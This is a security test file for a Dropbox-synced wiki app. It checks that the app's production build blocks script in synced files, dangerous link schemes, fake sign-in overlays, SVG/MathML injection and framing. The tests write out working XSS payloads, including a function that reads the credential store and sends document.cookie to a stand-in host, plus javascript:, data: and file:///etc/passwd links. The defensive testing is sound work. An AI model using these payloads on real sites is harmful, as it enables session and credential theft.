// Everything in the wiki folder comes from Dropbox, where others can write.
// Each test here is an attack through a page or a file, against the
// production build as served with its headers.
import { createServer, Server } from 'node:http';
import { AddressInfo } from 'node:net';
import { Page } from 'playwright-core';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';

import { AppSession, appUrl, browser, closeBrowser } from './support/browser';
import { expectTitle, openWiki, pageBlock, toastTexts, wikiScreen } from './support/wiki';

/** A host that is none of the build's: it serves a script, a picture and a page framing the app, and counts requests. */
let elsewhere: { url: string; requests: string[]; server: Server };

beforeAll(async () => {
  const requests: string[] = [];
  const server = createServer((req, res) => {
    // Counted before the path is looked at, so every request that arrives leaves a trace, whatever
    // it gets as an answer.
    requests.push(req.url ?? '');
    if (req.url === '/frame') {
      res.writeHead(200, { 'Content-Type': 'text/html' }).end(`<iframe src="${appUrl('/')}"></iframe>`);
      return;
    }
    // Every path but /frame gets this script, readable from any origin. A fetch the app's page
    // fails to make is therefore not stopped by a missing cross-origin header on this side.
    res
      .writeHead(200, { 'Content-Type': 'text/javascript', 'Access-Control-Allow-Origin': '*' })
      .end('window.ranFromElsewhere = true;');
  });
  // Port 0 lets the system pick a free port, which is why the address can be put together only
  // after listening has begun.
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  // "localhost" is another origin than the app's 127.0.0.1.
  elsewhere = { url: `http://localhost:${(server.address() as AddressInfo).port}`, requests, server };
});
afterAll(async () => {
  // close waits for open connections to end, and a browser may keep some alive, so they are
  // dropped first.
  elsewhere.server.closeAllConnections();
  await new Promise((done) => elsewhere.server.close(done));
  await closeBrowser();
});

let app: AppSession | undefined;
beforeEach(() => {
  // Empties the array in place. The server's handler holds this same array, so assigning a new one
  // would leave the tests looking at a list that no longer grows.
  elsewhere.requests.length = 0;
});
afterEach(async () => app?.close());

/** Script that, run as the app, reads the credential store and sends it away. */
function stealToken(): string {
  // Each statement leaves its own trace: two keys in localStorage and one request to the other
  // host. The host's address is put in when the function is called, so it must not be called
  // before beforeAll has set elsewhere.
  return (
    "localStorage.setItem('stolen', location.href);" +
    "indexedDB.open('mirrowen-credentials').onsuccess = () => localStorage.setItem('credential-store-read', '1');" +
    `fetch('${elsewhere.url}/steal?' + document.cookie);`
  );
}

/** Whether anything of the attack ran in the app's origin or reached out. */
async function attackTraces(page: Page): Promise<unknown> {
  // Tabs of one origin share localStorage, so reading it in the app's page also shows what a
  // script has written from a second tab of that origin.
  return {
    stolen: await page.evaluate(() => localStorage.getItem('stolen')),
    credentialStoreRead: await page.evaluate(() => localStorage.getItem('credential-store-read')),
    requestsElsewhere: elsewhere.requests,
  };
}
/**
 * getItem gives null for a key that was never set, so null here means that the statement did not
 * run.
 */
const NO_TRACES = { stolen: null, credentialStoreRead: null, requestsElsewhere: [] };

describe('a synced file that can run script', () => {
  // The contents are functions because this list is built while the tests are being collected,
  // before beforeAll has started the server that stealToken needs.
  const files: [string, () => string][] = [
    ['notes.html', () => `<!doctype html><script>${stealToken()}</script>`],
    ['notes.htm', () => `<script>${stealToken()}</script>`],
    [
      'notes.xhtml',
      () => `<html xmlns="http://www.w3.org/1999/xhtml"><script>${stealToken()}</script></html>`,
    ],
    [
      'cat.svg',
      () =>
        `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><script>${stealToken()}</script></svg>`,
    ],
    [
      'feed.xml',
      () =>
        `<?xml version="1.0"?><x xmlns:h="http://www.w3.org/1999/xhtml"><h:script>${stealToken()}</h:script></x>`,
    ],
  ];

  it.each(files)(
    '%s is downloaded when tapped, opens as nothing of ours in a new tab, and steals nothing',
    async (name, attack) => {
      app = await openWiki({ 'Home.txt': `[Meeting notes](vexafile:${name})`, [name]: attack() });
      const { page, context } = app;
      const link = pageBlock(page).getByRole('link', { name: 'Meeting notes' });
      // Waiting starts before the click; a download that began earlier than the wait would be
      // missed.
      const download = page.waitForEvent('download');
      await link.click();
      expect((await download).suggestedFilename()).toBe(name);

      // What "open in a new tab" on the link does.
      const address = (await link.getAttribute('href')) ?? '';
      // Opens the address from within the app's page, so the new tab starts out from the app's own
      // origin.
      await page.evaluate((href) => window.open(href, '_blank'), address);
      await expect.poll(async () => (await toastTexts(page)).includes('Opening file...')).toBe(true);
      // The app's page and at most one more: the new tab may already have gone again.
      expect(context.pages().length).toBeLessThanOrEqual(2);
      // The traces are read only after the other tab has loaded, so a script in it has had time to
      // run. A tab that closes meanwhile makes the wait fail, which is no failure of the test.
      for (const other of context.pages())
        if (other !== page) await other.waitForLoadState().catch(() => undefined);
      expect(await attackTraces(page)).toEqual(NO_TRACES);
    },
  );

  it('an SVG picture with a script shows inline and runs nothing', async () => {
    const svg = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="20"><rect width="40" height="20" fill="red"/><script>${stealToken()}</script></svg>`;
    app = await openWiki({ 'Home.txt': '![cat](vexafile:cat.svg)', 'cat.svg': svg });
    const picture = pageBlock(app.page).getByRole('img', { name: 'cat' });
    // Gives false until the picture has loaded and 0 if it is broken. Only a picture that was
    // really drawn from the file reaches its width of 40.
    await expect
      .poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth))
      .toBe(40);
    expect(await attackTraces(app.page)).toEqual(NO_TRACES);
  });
});

describe('a link of a scheme the system should not be handed', () => {
  const schemes = [
    ['data', 'data:text/html,<script>alert(1)</script>'],
    ['vbscript', 'vbscript:msgbox(1)'],
    ['file', 'file:///etc/passwd'],
    ['intent', 'intent://scan/#Intent;scheme=zxing;end'],
    ['javascript', 'javascript:alert(1)'],
    ['no scheme', 'notes.html'],
  ];

  // The page has two links, the one under test and an allowed one. That nothing happens cannot be
  // waited for, so the allowed link is tapped second, and its outcome must be the only one.
  it.each(schemes)('%s: a tap opens nothing and says nothing', async (_scheme, address) => {
    app = await openWiki({ 'Home.txt': `[bait](${address}) and [web](https://example.org/)` });
    const { page, context } = app;
    // Answers in place of the real site, so the test needs no network. The route is set on the
    // context because the link opens in a page of its own.
    await context.route('https://example.org/**', (route) => route.fulfill({ body: 'outside' }));
    const opened: string[] = [];
    context.on('page', (other) => opened.push(other.url()));
    await pageBlock(page).getByRole('link', { name: 'bait' }).click();
    // The allowed link shows the outcome a refused one must not have.
    const popup = context.waitForEvent('page');
    await pageBlock(page).getByRole('link', { name: 'web' }).click();
    await popup;
    // One page in all: had the first link opened something too, the count would be 2. The list of
    // toasts below is exact for the same reason.
    await expect.poll(() => opened.length).toBe(1);
    expect(await toastTexts(page)).toEqual(['Opening url in browser...']);
    await expectTitle(page, 'Home');
  });
});

describe('markup that dresses up as the app', () => {
  it('a page cannot cover the screen with a fake sign-in', async () => {
    const fake = '<div class="ion-page" id="fake" style="background:#fff">Sign in to Dropbox again</div>';
    app = await openWiki({ 'Home.txt': 'Notes\n\n' + fake });
    const { page } = app;
    const cover = pageBlock(page).getByText('Sign in to Dropbox again');
    await cover.waitFor();
    // The text stays but class, id and style are gone. Without them the element has no means of
    // taking a screen's look or place.
    expect(await cover.evaluate((div) => div.getAttributeNames())).toEqual([]);
    const header = await wikiScreen(page).locator('ion-header').boundingBox();
    const box = await cover.boundingBox();
    // The top of the box lies at or below the bottom edge of the header, so the toolbar stays
    // uncovered.
    expect(box!.y).toBeGreaterThanOrEqual(header!.y + header!.height);
    expect(await wikiScreen(page).getByRole('button', { name: 'Edit page' }).isVisible()).toBe(true);
  });
});

describe('markup inside an SVG or MathML element', () => {
  it('can neither move the app elsewhere, reload it, hide it, frame script nor ask for a password', async () => {
    const inside =
      `<meta http-equiv="refresh" content="0;url=${elsewhere.url}/moved"><meta http-equiv=refresh content=0>` +
      '<style>ion-app{display:none}</style>' +
      `<iframe srcdoc="&lt;script&gt;${stealToken().replace(/"/g, '&quot;')}&lt;/script&gt;"></iframe>` +
      '<form><input type="password" name="password"></form><b id="main-content" onclick="x">bold</b>';
    const home = `Notes\n\n<svg><a><foreignObject>${inside}</foreignObject></a></svg><math><label><mtext>${inside}</mtext></label></math>`;
    app = await openWiki({ 'Home.txt': home });
    const { page } = app;
    // A document loaded anew, not the router's own moves within the app.
    const loads: string[] = [];
    page.on('load', () => loads.push(page.url()));
    await pageBlock(page).getByText('Notes').waitFor();
    const shown = pageBlock(page).locator('meta, style, iframe, form, input, [id], [onclick], svg, math');
    expect(await shown.count()).toBe(0);
    expect(await pageBlock(page).locator('b').allTextContents()).toEqual(['bold', 'bold']);

    await wikiScreen(page).getByRole('button', { name: 'Edit page' }).click();
    await page.locator('app-edit textarea').waitFor();
    expect(await page.locator('ion-app').isVisible()).toBe(true);
    expect(loads).toEqual([]);
    expect(await attackTraces(page)).toEqual(NO_TRACES);
  });
});

describe('the content security policy', () => {
  it('refuses inline script, script from elsewhere, a fetch to a host not configured, and remote pictures', async () => {
    app = await openWiki({ 'Home.txt': `![remote](${elsewhere.url}/page-picture.png) text` });
    const { page } = app;
    await pageBlock(page).getByText('text').waitFor();
    // The function runs in the browser and cannot see the test's variables, so the host's address
    // is handed over as an argument.
    const outcome = await page.evaluate(async (other) => {
      const violations: string[] = [];
      // Listens before the first attempt, as violations reported earlier would be lost.
      document.addEventListener('securitypolicyviolation', (e) => violations.push(e.effectiveDirective));
      const inline = document.createElement('script');
      inline.textContent = 'window.ranInline = true;';
      // An inline script runs during the insertion itself, so there is nothing to wait for, unlike
      // the remote one below.
      document.head.append(inline);
      const remote = document.createElement('script');
      remote.src = other + '/script.js';
      // Settles on success and on failure alike, so a refused script ends the wait instead of
      // hanging the test. What happened is read from the window afterwards.
      const remoteDone = new Promise((done) => (remote.onerror = remote.onload = done));
      document.head.append(remote);
      await remoteDone;
      // Turns both results into words, since a rejected fetch would otherwise end the whole
      // evaluation.
      const fetched = await fetch(other + '/data').then(
        () => 'answered',
        () => 'refused',
      );
      const picture = new Image();
      const pictureDone = new Promise((done) => (picture.onerror = picture.onload = done));
      picture.src = other + '/pixel.png';
      await pictureDone;
      const seen = window as unknown as Record<string, unknown>;
      // Violations are reduced to their distinct names and sorted, so neither the order of the
      // reports nor a repeated one changes the result.
      return {
        inline: seen['ranInline'],
        remote: seen['ranFromElsewhere'],
        fetched,
        violations: [...new Set(violations)].sort(),
      };
    }, elsewhere.url);
    expect(outcome).toEqual({
      inline: undefined,
      remote: undefined,
      fetched: 'refused',
      violations: ['connect-src', 'img-src', 'script-src-elem'],
    });
    // Stronger than the outcome above: no request arrived at all, not even for the picture written
    // into the wiki page.
    expect(elsewhere.requests).toEqual([]);
  });

  it('keeps the app out of frames of other sites', async () => {
    // A context of its own, not held in app, so the finally block has to close it.
    const context = await (await browser()).newContext();
    try {
      const page = await context.newPage();
      const answer = await page.goto(appUrl('/'));
      expect(answer?.headers()['content-security-policy']).toContain("frame-ancestors 'none'");
      await page.goto(elsewhere.url + '/frame');
      // The only frame besides the main one. If there were none, the poll below would yield
      // undefined rather than 0 and fail.
      const frame = page.frames().find((f) => f !== page.mainFrame());
      await expect
        .poll(async () =>
          frame
            ?.locator('app-root')
            .count()
            .catch(() => 0),
        )
        .toBe(0);
      // The frame element itself is there, so the app is missing because it was not shown in it,
      // not because the framing page failed to load.
      expect(await page.locator('iframe').count()).toBe(1);
    } finally {
      await context.close();
    }
  });
});
